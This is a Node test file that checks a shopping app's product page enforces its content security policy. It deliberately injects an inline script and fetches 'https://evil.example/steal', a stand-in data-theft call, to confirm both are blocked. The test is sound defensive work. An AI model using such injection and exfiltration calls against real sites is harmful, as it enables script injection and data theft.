import { after, before, test } from 'node:test'
import assert from 'node:assert/strict'
import { expectNoErrors, screenOf, signedInPhone, startJourneyEnv, type JourneyEnv } from './harness'

let env: JourneyEnv
before(async () => {
  env = await startJourneyEnv()
})
after(() => env.close())

test('the built app runs under its content security policy, which stops inline scripts and unknown hosts', async () => {
  const phone = await signedInPhone(env)
  const { page } = phone
  await page.goto(`${env.appUrl}#/pages/goods_details/goods_details?id=1`)
  await screenOf(page, 'pages/goods_details/goods_details').getByText('云雾高山绿茶').waitFor()
  // The icon font comes from the app itself, not from its fallback copy on an outside host.
  assert.ok((await page.evaluate(() => document.fonts.load('14px vant-icon').then((faces) => faces.length))) > 0)
  expectNoErrors(phone)
  assert.deepEqual(env.violations, [])

  const blocked = await page.evaluate(async () => {
    const w = window as unknown as { injected?: boolean }
    const script = document.createElement('script')
    script.textContent = 'window.injected = true'
    document.body.append(script)
    const fetched = await fetch('https://evil.example/steal').then(() => 'sent', () => 'refused')
    return { ran: w.injected === true, fetched }
  })
  assert.deepEqual(blocked, { ran: false, fetched: 'refused' })
  await new Promise((done) => setTimeout(done, 200))
  assert.ok(env.violations.some((v) => /script-src/.test(v)), env.violations.join('\n'))
  assert.ok(env.violations.some((v) => /connect-src/.test(v)), env.violations.join('\n'))
  // These were provoked on purpose; any other violation fails the run when it closes.
  env.violations.length = 0
  await page.context().close()
})
